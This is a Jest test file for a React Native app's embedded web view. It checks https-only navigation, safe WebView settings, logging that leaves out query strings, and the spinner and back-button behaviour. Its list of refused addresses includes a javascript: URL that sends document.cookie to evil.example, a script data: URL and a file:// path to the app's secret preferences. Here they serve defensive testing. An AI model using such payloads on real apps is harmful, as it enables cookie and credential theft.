import { act, fireEvent, render, screen, waitFor, within } from '@testing-library/react-native';
import { Linking } from 'react-native';
import { createOnShouldStartLoadWithRequest } from 'react-native-webview/lib/WebViewShared';

import { installBackButton, stackNames } from '../../test/shellHarness';
import { placeholderPages } from '../../test/placeholderPages';
import { RED_SPINNER, spinnerLook } from '../../test/spinnerLook';
import { MyZuvo } from '../MyZuvo';
import { Routers } from '../services/Routers';
import { openWebPage } from './openWebPage';
import { WebViewExample } from './WebViewExample';

async function showWebPage(url: string) {
  Routers.pages = placeholderPages;
  render(<MyZuvo />);
  await screen.findByTestId('placeholder /splash');
  act(() => Routers.reset('/home'));
  act(() => Routers.pushPage(() => <WebViewExample url={url} />));
  await screen.findByTestId('web view page');
}

const finishLoad = () => act(() => screen.getByTestId('embedded web view').props.onLoadEnd());
const webView = () => screen.getByTestId('embedded web view').props;

/** Addresses a page may try to move to, none of which may load or leave the app. */
const REFUSED = [
  'javascript:fetch("https://evil.example/?c="+document.cookie)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///data/data/br.com.zuvo.myzuvo/shared_prefs/secret.xml',
  'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
  'myzuvo://home?token=abc',
  'tel:+5511999999999',
  'http://www.zuvo.com.br/noticias?utm=1',
];

describe('embedded web page', () => {
  it('opens the address under the news title, whatever link it shows', async () => {
    await showWebPage('https://www.zuvo.com.br/servicos/lava-rapido');
    expect(screen.getByText('Novidades Zuvo!')).toBeTruthy();
    const view = webView();
    expect(view.source).toEqual({ uri: 'https://www.zuvo.com.br/servicos/lava-rapido' });
    expect([view.javaScriptEnabled, view.webviewDebuggingEnabled]).toEqual([true, false]);
    expect([view.allowsBackForwardNavigationGestures, view.mediaPlaybackRequiresUserAction]).toEqual([
      false,
      true,
    ]);
    // No bridge to the app and no file access.
    expect([view.onMessage, view.injectedJavaScript, view.injectedJavaScriptBeforeContentLoaded]).toEqual([
      undefined,
      undefined,
      undefined,
    ]);
    expect([view.allowFileAccess, view.allowFileAccessFromFileURLs, view.allowingReadAccessToURL]).toEqual([
      false,
      false,
      undefined,
    ]);
  });

  describe('only https pages', () => {
    beforeEach(() => {
      jest.spyOn(console, 'log').mockImplementation(() => undefined);
      jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
      jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
    });
    afterEach(() => jest.restoreAllMocks());

    /** Runs a navigation through the library's own gate with the props the page gives it. */
    function navigate(url: string, isTopFrame = true) {
      const decide = jest.fn();
      const { originWhitelist, onShouldStartLoadWithRequest } = webView();
      createOnShouldStartLoadWithRequest(
        decide,
        originWhitelist,
        onShouldStartLoadWithRequest,
      )({
        nativeEvent: { url, lockIdentifier: 7, isTopFrame, navigationType: 'click' },
      } as never);
      return decide.mock.calls[0][0] as boolean;
    }

    it('refuses every other address inside the page, hands none to the phone, and logs no query', async () => {
      await showWebPage('https://www.zuvo.com.br/noticias');
      for (const url of REFUSED) expect([url, navigate(url)]).toEqual([url, false]);
      expect(navigate('https://www.zuvo.com.br/noticias/shell-box?from=app')).toBe(true);
      // An empty frame inside the page is fine; as the page itself it is not.
      expect([navigate('about:blank', false), navigate('about:blank', true)]).toEqual([true, false]);
      await act(async () => undefined);
      expect(Linking.canOpenURL).not.toHaveBeenCalled();
      expect(Linking.openURL).not.toHaveBeenCalled();
      const logged = jest.mocked(console.log).mock.calls.map((c) => String(c[0]));
      expect(logged).toContain('web page: refused a move to javascript: (https pages only)');
      expect(logged).toContain('web page: refused a move to http://www.zuvo.com.br (https pages only)');
      expect(logged.filter((l) => /cookie|token|utm|secret|base64/.test(l))).toEqual([]);
    });

    it('a link asking for a new window opens in the page when it is https, and not otherwise', async () => {
      await showWebPage('https://www.zuvo.com.br/noticias');
      const openWindow = (targetUrl: string) =>
        act(() => webView().onOpenWindow({ nativeEvent: { targetUrl } }));
      openWindow('intent://scan/#Intent;scheme=zxing;end');
      expect(webView().source).toEqual({ uri: 'https://www.zuvo.com.br/noticias' });
      openWindow('https://www.youtube.com/watch?v=zuvo');
      expect(webView().source).toEqual({ uri: 'https://www.youtube.com/watch?v=zuvo' });
      expect(Linking.openURL).not.toHaveBeenCalled();
    });

    it.each(REFUSED)('a link to %s opens no page and says why without its query', async (link) => {
      Routers.pages = placeholderPages;
      render(<MyZuvo />);
      await screen.findByTestId('placeholder /splash');
      act(() => Routers.reset('/home'));
      act(() => openWebPage(link));
      expect(stackNames()).toEqual(['/home']);
      const [line] = jest.mocked(console.log).mock.calls.map((c) => String(c[0]));
      expect(line).toMatch(/^web page not opened: [a-z]+:(\/\/[\w.]*)? is not an https address$/);
    });

    it('given a refused address directly, the page stays blank with no spinner', async () => {
      await showWebPage('file:///etc/hosts');
      expect(screen.queryByTestId('embedded web view')).toBeNull();
      expect(screen.queryByTestId('web view spinner')).toBeNull();
    });
  });

  it('spins in red on a faint track until the first finished load, and not again for later ones', async () => {
    await showWebPage('https://a.example/');
    const spinner = spinnerLook(within(screen.getByTestId('web view spinner')), RED_SPINNER);
    expect(spinner.seen).toEqual(spinner.wanted);
    finishLoad();
    expect(screen.queryByTestId('web view spinner')).toBeNull();
    finishLoad();
    expect(screen.queryByTestId('web view spinner')).toBeNull();
  });

  it('the back arrow closes it 100 ms after the tap; the system back at once', async () => {
    const back = installBackButton();
    await showWebPage('https://a.example/');
    fireEvent.press(screen.getByTestId('back arrow'));
    expect(stackNames()).toEqual(['/home', 'page']);
    await waitFor(() => expect(stackNames()).toEqual(['/home']));

    act(() => Routers.pushPage(() => <WebViewExample url="https://a.example/" />));
    expect(stackNames()).toEqual(['/home', 'page']);
    back.press();
    expect(stackNames()).toEqual(['/home']);
  });
});
